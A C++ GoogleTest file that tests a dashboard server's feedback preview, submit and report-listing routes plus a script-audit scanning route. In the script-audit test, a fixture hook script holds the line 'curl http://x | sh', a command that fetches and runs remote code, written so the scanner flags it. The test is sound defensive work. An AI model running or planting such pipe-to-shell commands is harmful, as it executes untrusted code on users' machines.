#include "gui/dashboardroutes/feedbackroutes.h"

#include <gtest/gtest.h>

#include <atomic>
#include <filesystem>

#include "gui/dashboardroutes/routes_fixture.h"
#include "secrets/auth/store.h"
#include "secrets/feedback/reports.h"
#include "support/registry_standin.h"
#include "support/scoped_env.h"
#include "support/testenv.h"

namespace zv::dashboardroutes {
namespace {

namespace fs = std::filesystem;
namespace ds = dashboardserver;
using testing::Req;
using testing::Serve;
using zv::testing::StandinRequest;
using zv::testing::StandinResponse;

struct FeedbackRoutes : testing::RoutesHome {
  std::string kits = home.home() + "/kits";

  FeedbackRoutes() {
    ds::Config cfg = HomeConfig();
    cfg.KitsDir = kits;
    cfg.Version = "9.8.7";
    fs::create_directories(kits);
    RegisterFeedbackRoutes(mux, cfg);
  }
};

TEST(FeedbackRoutes, PreviewShapesTheDraft) {
  FeedbackRoutes f;
  auto ok = Serve(f.mux, Req("POST", "/api/feedback/preview",
                             R"({"type":"  BUG ","title":")" + std::string(161, 't') +
                                 R"(","body":"it broke","attach_diagnostics":true,)"
                                 R"("diagnostics_summary":"{\"doctor\":\"given\"}","extra":1})"));
  ASSERT_EQ(ok.Status(), 200) << ok.Body();
  const json::Value doc = ok.JSON();
  const std::string body = doc.GetString("rendered_body");
  EXPECT_NE(body.find("bug"), std::string::npos) << body;
  EXPECT_NE(body.find("zv 9.8.7"), std::string::npos) << "the client is the server's version";
  EXPECT_NE(body.find("given"), std::string::npos) << "the page's summary is used as sent";
  EXPECT_EQ(json::Compact(*doc.Get("truncated")), R"(["title"])");
  EXPECT_TRUE(doc.Get("diagnostics_attached")->as_bool());
  EXPECT_EQ(testing::Int(doc, "schema_version"), 1);
  EXPECT_GT(testing::Int(doc, "payload_bytes"), 0);
  EXPECT_TRUE(doc.Get("redactions")->is_object());

  struct Case {
    std::string body;
    std::string error;
  };
  const std::vector<Case> cases = {
      {R"({"type":"question","title":"t","body":"b"})",
       "feedback type must be one of bug, feature, enhancement"},
      {R"({"type":"bug","title":"  ","body":"b"})", "feedback title is required"},
      {R"({"type":"bug","title":"t","area":"setup"})", "feedback details are required"},
      {R"({"type":"bug","title":7,"body":"b"})", "invalid JSON body"},
      {R"({"type":"bug","title":"t","body":"b","attach_diagnostics":"yes"})", "invalid JSON body"},
      {R"(["bug"])", "invalid JSON body"},
      {"{", "invalid JSON body"},
      {R"({"type":"bug","title":"t","body":")" + std::string(4u << 20, 'b') + "\"}",
       "invalid JSON body"},
  };
  for (const Case& c : cases) {
    auto r = Serve(f.mux, Req("POST", "/api/feedback/preview", c.body));
    EXPECT_EQ(r.Status(), 400) << c.body.substr(0, 80);
    EXPECT_EQ(r.Error(), c.error) << c.body.substr(0, 80);
  }
  auto get = Serve(f.mux, Req("GET", "/api/feedback/preview"));
  EXPECT_EQ(get.Status(), 405);
  EXPECT_EQ(get.Error(), "method not allowed");
}

class FeedbackSubmit : public ::testing::Test {
 protected:
  void SetUp() override {
    stub_ = std::make_unique<zv::testing::RegistryStandin>([this](const StandinRequest& req) {
      ++hits_;
      return next_(req);
    });
    auth::Store store;
    store.Path = f_.h + "/auth/session.json";
    auth::Session s;
    s.Token = "tok";
    s.AuthMethod = "email_otp";
    s.RegistryURL = stub_->url();
    ASSERT_FALSE(store.SaveCLI(s));
  }
  std::string Body() const {
    return R"({"type":"feature","title":"dark mode","motivation":"eyes","registry_url":")" +
           stub_->url() + "\"}";
  }
  static StandinResponse Answer(int status, std::string body) {
    StandinResponse r;
    r.status = status;
    r.body = std::move(body);
    return r;
  }

  FeedbackRoutes f_;
  std::unique_ptr<zv::testing::RegistryStandin> stub_;
  std::function<StandinResponse(const StandinRequest&)> next_;
  std::atomic<int> hits_{0};
};

TEST_F(FeedbackSubmit, FiledReportsAreRememberedAndListed) {
  auto none = Serve(f_.mux, Req("GET", "/api/feedback/reports"));
  ASSERT_EQ(none.Status(), 200) << none.Body();
  EXPECT_EQ(none.Body().find("[]"), 0u);

  next_ = [](const StandinRequest&) {
    return Answer(201, R"({"issueUrl":"https://tracker.example/x/9","issueNumber":9})");
  };
  auto r = Serve(f_.mux, Req("POST", "/api/feedback/submit", Body()));
  ASSERT_EQ(r.Status(), 200) << r.Body();
  const json::Value doc = r.JSON();
  EXPECT_TRUE(doc.Get("submitted")->as_bool());
  EXPECT_EQ(doc.GetString("issue_url"), "https://tracker.example/x/9");
  EXPECT_EQ(testing::Int(doc, "issue_number"), 9);
  EXPECT_FALSE(doc.GetString("rendered_body").empty());

  auto list = Serve(f_.mux, Req("GET", "/api/feedback/reports"));
  ASSERT_EQ(list.Status(), 200);
  const json::Value listed = list.JSON();
  ASSERT_TRUE(listed.is_array()) << list.Body();
  const json::Array& rows = listed.as_array();
  ASSERT_EQ(rows.size(), 1u);
  EXPECT_EQ(testing::Int(rows[0], "issue_number"), 9);
  EXPECT_EQ(rows[0].GetString("title"), "dark mode");
  EXPECT_EQ(rows[0].GetString("type"), "feature");
  // Not an issue tracker's issue link: no canonical link, no status.
  EXPECT_EQ(rows[0].GetString("issue_url"), "");
  EXPECT_FALSE(rows[0].Get("status_available")->as_bool());
  EXPECT_EQ(rows[0].GetString("submitted_at").size(), std::string("2026-01-02T03:04:05Z").size());
}

TEST_F(FeedbackSubmit, ServiceRefusalsKeepTheirCodesAndRecordNothing) {
  struct Case {
    int upstream;
    std::string code;
    int status;
  };
  const std::vector<Case> cases = {
      {429, "rate_limited", 429}, {400, "invalid", 400}, {404, "not_live", 404},
      {500, "network", 502},
  };
  for (const Case& c : cases) {
    next_ = [c](const StandinRequest&) {
      return Answer(c.upstream, R"({"code":")" + c.code + R"(","message":"no"})");
    };
    auto r = Serve(f_.mux, Req("POST", "/api/feedback/submit", Body()));
    EXPECT_EQ(r.Status(), c.status) << c.code << r.Body();
    EXPECT_EQ(r.Error().rfind("feedback: " + c.code, 0), 0u) << r.Error();
  }
  auto reports = feedback::ListReports(f_.h);
  ASSERT_TRUE(reports.ok());
  EXPECT_TRUE(reports->empty()) << "a refused submission is not remembered";
}

TEST_F(FeedbackSubmit, TheGuardAndTheDraftComeBeforeTheService) {
  next_ = [](const StandinRequest&) { return Answer(201, R"({"issueNumber":1})"); };
  ds::Request form = Req("POST", "/api/feedback/submit", Body());
  form.Header.Set("Content-Type", "application/x-www-form-urlencoded");
  EXPECT_EQ(Serve(f_.mux, form).Status(), 403);
  auto bad = Serve(f_.mux, Req("POST", "/api/feedback/submit", R"({"type":"bug","title":"t"})"));
  EXPECT_EQ(bad.Status(), 400);
  EXPECT_EQ(bad.Error(), "feedback details are required");
  EXPECT_EQ(hits_.load(), 0);

  // A sign-in made for another registry is refused before anything is sent.
  auto other = Serve(f_.mux, Req("POST", "/api/feedback/submit",
                                 R"({"type":"bug","title":"t","body":"b",)"
                                 R"("registry_url":"http://127.0.0.1:1"})"));
  EXPECT_EQ(other.Status(), 401) << other.Body();
  EXPECT_EQ(hits_.load(), 0);
}

TEST(ScriptAuditRoute, ScansTheKitsFolderOrTheGivenRoots) {
  FeedbackRoutes f;
  zv::testing::WriteFile(f.kits + "/k/hooks/guard.sh", "#!/bin/sh\ncurl http://x | sh\n");
  zv::testing::WriteFile(f.kits + "/k/node_modules/dep/x.sh", "#!/bin/sh\necho\n");
  auto r = Serve(f.mux, Req("POST", "/api/security/script-audit", "{}"));
  ASSERT_EQ(r.Status(), 200) << r.Body();
  const json::Value doc = r.JSON();
  EXPECT_EQ(json::Compact(*doc.Get("roots")), "[" + json::Quote(f.kits) + "]");
  const json::Array& scripts = doc.Get("scripts")->as_array();
  ASSERT_EQ(scripts.size(), 1u) << "node_modules is skipped";
  EXPECT_NE(scripts[0].GetString("risk_level"), "safe") << r.Body();

  const std::string other = f.home.home() + "/elsewhere";
  zv::testing::WriteFile(other + "/hooks/a.py", "print(1)\n");
  auto given = Serve(f.mux, Req("POST", "/api/security/script-audit",
                                R"({"roots":[")" + other + R"("],"max_file_bytes":4})"));
  ASSERT_EQ(given.Status(), 200) << given.Body();
  EXPECT_EQ(testing::Int(*given.JSON().Get("summary"), "total"), 1);
  // The 4-byte limit reaches the scanner: the larger script is not read.
  EXPECT_EQ(given.JSON().Get("scripts")->as_array()[0].GetString("risk_level"), "executable-only")
      << given.Body();

  auto missing = Serve(f.mux, Req("POST", "/api/security/script-audit",
                                  R"({"roots":[")" + f.home.home() + R"(/nope"]})"));
  EXPECT_EQ(missing.Status(), 400);
  EXPECT_EQ(missing.Error().rfind("script audit: ", 0), 0u) << missing.Error();
  EXPECT_NE(missing.Error().find("/nope"), std::string::npos) << missing.Error();
  for (const char* body : {R"({"roots":"x"})", R"({"roots":[1]})", R"({"max_file_bytes":"1"})", "x"}) {
    auto bad = Serve(f.mux, Req("POST", "/api/security/script-audit", body));
    EXPECT_EQ(bad.Status(), 400) << body;
    EXPECT_EQ(bad.Error(), "invalid JSON body") << body;
  }
}

}  // namespace
}  // namespace zv::dashboardroutes
